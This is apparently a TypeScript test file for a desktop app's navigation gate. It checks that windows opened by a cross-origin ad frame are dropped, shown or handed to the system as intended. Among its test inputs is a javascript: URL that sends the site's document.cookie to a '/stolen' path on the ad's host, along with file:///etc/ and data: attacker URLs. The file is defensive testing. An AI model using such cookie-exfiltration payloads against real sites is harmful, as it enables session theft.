// What a new window opened by a cross-origin frame (an ad) on a real click
// becomes, under each gate, in real headless Chromium with named hosts mapped
// to loopback: the URL it names is decided as any navigation, and the
// extension's decision address, which a page can write itself, is no way into
// the view. The site sets a cookie and a nonce CSP, as a real one does. Only
// the operating system's edge is faked: xdg-mime answers from a table and
// xdg-open is recorded instead of run.
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { gateExtensionId } from '../../src/platform/desktop/navigation/extension/extensionFiles';
import { upgradableHosts } from './support/certificate';
import { perTest, until } from './support/events';
import { page } from './support/servers';
import { TestApp, TestWorld } from './support/testApp';

let world: TestWorld;
let site: string;
let ad: string;
let elsewhere: string;

// What a page knows of the decision address: the extension's id is the same
// for every install, the run's key is nowhere a page can read.
const pageWritten = `chrome-extension://${gateExtensionId}/decide?u=`;
const plainHttp = `http://${upgradableHosts.httpOnly}/phished`;

before(async () => {
  world = await TestWorld.create();
  const { https } = world;
  site = https.origin('site.test');
  ad = https.origin('other.test');
  elsewhere = https.origin('links.test');
  const nonce = 'r4nd0m-n0nce';
  https.route('/shop', (request) => {
    const asked = new URL(request.url ?? '/', site).searchParams.get('u') ?? '';
    return {
      headers: {
        'content-type': 'text/html; charset=utf-8',
        'set-cookie': 'session=s3cret; Path=/; Secure',
        'content-security-policy': `script-src 'nonce-${nonce}'; object-src 'none'`,
      },
      body: page(
        'shop',
        `<script nonce="${nonce}">
           window.pressed = [];
           addEventListener('mousedown', (event) => pressed.push(event.target.id), true);
         </script>
         <iframe id="frame" src="${ad}/ad?u=${encodeURIComponent(asked)}"
           style="width:400px;height:300px;border:0"></iframe>`,
      ),
    };
  });
  https.route(
    '/ad',
    page(
      'ad',
      `<button id="go" style="position:fixed;inset:0;display:block"
         onclick="window.open(new URLSearchParams(location.search).get('u'))">win a prize</button>`,
    ),
  );
  https.route('/stolen', page('stolen'));
  https.route('/othersite', page('elsewhere'));
});

after(async () => {
  await world?.close();
});

async function pageCount(app: TestApp): Promise<number> {
  const { targetInfos } = await app.host.connection.send<{ targetInfos: { type: string }[] }>(
    'Target.getTargets',
  );
  return targetInfos.filter((target) => target.type === 'page').length;
}

const stealing = () =>
  `javascript:void fetch(${JSON.stringify(`${ad}/stolen?`)}+document.cookie,{mode:"no-cors"})`;

const rows: {
  readonly name: string;
  readonly url: () => string;
  readonly then: 'dropped' | 'view' | 'launched';
}[] = [
  { name: 'the decision address naming a script URL', url: () => pageWritten + stealing(), then: 'dropped' },
  {
    name: 'the decision address naming a local folder',
    url: () => `${pageWritten}file:///etc/`,
    then: 'dropped',
  },
  {
    name: 'the decision address naming a data: document',
    url: () => `${pageWritten}data:text/html,<title>attacker</title>`,
    then: 'dropped',
  },
  { name: 'the decision address naming plain http', url: () => pageWritten + plainHttp, then: 'dropped' },
  {
    name: 'the decision address naming another site',
    url: () => `${pageWritten}${elsewhere}/othersite`,
    then: 'dropped',
  },
  { name: 'another https site', url: () => `${elsewhere}/othersite`, then: 'view' },
  { name: 'plain http', url: () => plainHttp, then: 'launched' },
];

for (const navigationGate of ['extension', 'fetch'] as const) {
  describe(
    `${navigationGate} gate: a window a cross-origin frame opens on a real click (xdg-mime and xdg-open faked)`,
    {
      timeout: 240_000,
    },
    () => {
      let app: TestApp;
      before(async () => {
        app = await TestApp.start(world, { hostOptions: { navigationGate } });
        await app.waitForPage(`${site}/`);
      });
      after(async () => {
        await app?.close();
      });

      for (const { name, url, then } of rows) {
        const outcome = {
          dropped:
            'is dropped with one line: no script of the frame runs in the site, nothing loads or leaves',
          view: 'loads in the view, as the policy says',
          launched: 'is decided as the http link it is, and leaves once',
        }[then];
        it(`${name} ${outcome}`, perTest, async () => {
          world.handled = new Set(['http']);
          const shown = `${site}/shop?u=${encodeURIComponent(url())}`;
          await app.navigate(shown);
          assert.equal(await app.evaluate('document.cookie'), 'session=s3cret');
          const [opened, lines, requests] = [
            world.opened().length,
            app.logged.all.length,
            world.https.requests.length,
          ];
          const stolen = () =>
            world.https.requests.slice(requests).filter((r) => r.path.startsWith('/stolen'));
          const newLines = () => app.logged.all.slice(lines).filter((line) => /new window/.test(line));
          await app.clickIntoFrame('frame');
          if (then === 'view') {
            await app.waitForPage(`${elsewhere}/othersite`);
            assert.equal(await app.evaluate('location.href'), `${elsewhere}/othersite`);
          } else if (then === 'launched') {
            await app.decisions.next((d) => d.navigation.url === plainHttp, `one on ${plainHttp}`);
            await until(() => world.opened().length > opened, 'the launch');
            assert.deepEqual(world.opened().slice(opened), [plainHttp]);
          } else {
            // Whichever comes first: the host's word on the window, or what the window would do.
            await until(
              async () =>
                newLines().length > 0 ||
                stolen().length > 0 ||
                world.opened().length > opened ||
                (await app.evaluate<string>('location.href')) !== shown,
              'a line about the new window',
            );
            assert.deepEqual(stolen(), [], 'the frame read the cookie in the site');
            assert.equal(await app.evaluate('location.href'), shown);
            assert.deepEqual(world.opened().slice(opened), []);
            assert.equal(newLines().length, 1, newLines().join('\n'));
            assert.match(newLines()[0] ?? '', /^a new window for a chrome-extension: URL is dropped/);
            const { urls } = await app.history();
            assert.deepEqual(
              urls.filter((entry) => /^(javascript|file|data|chrome-extension):/i.test(entry)),
              [],
            );
          }
          await until(async () => (await pageCount(app)) === 1, 'the new window closed');
        });
      }
    },
  );
}
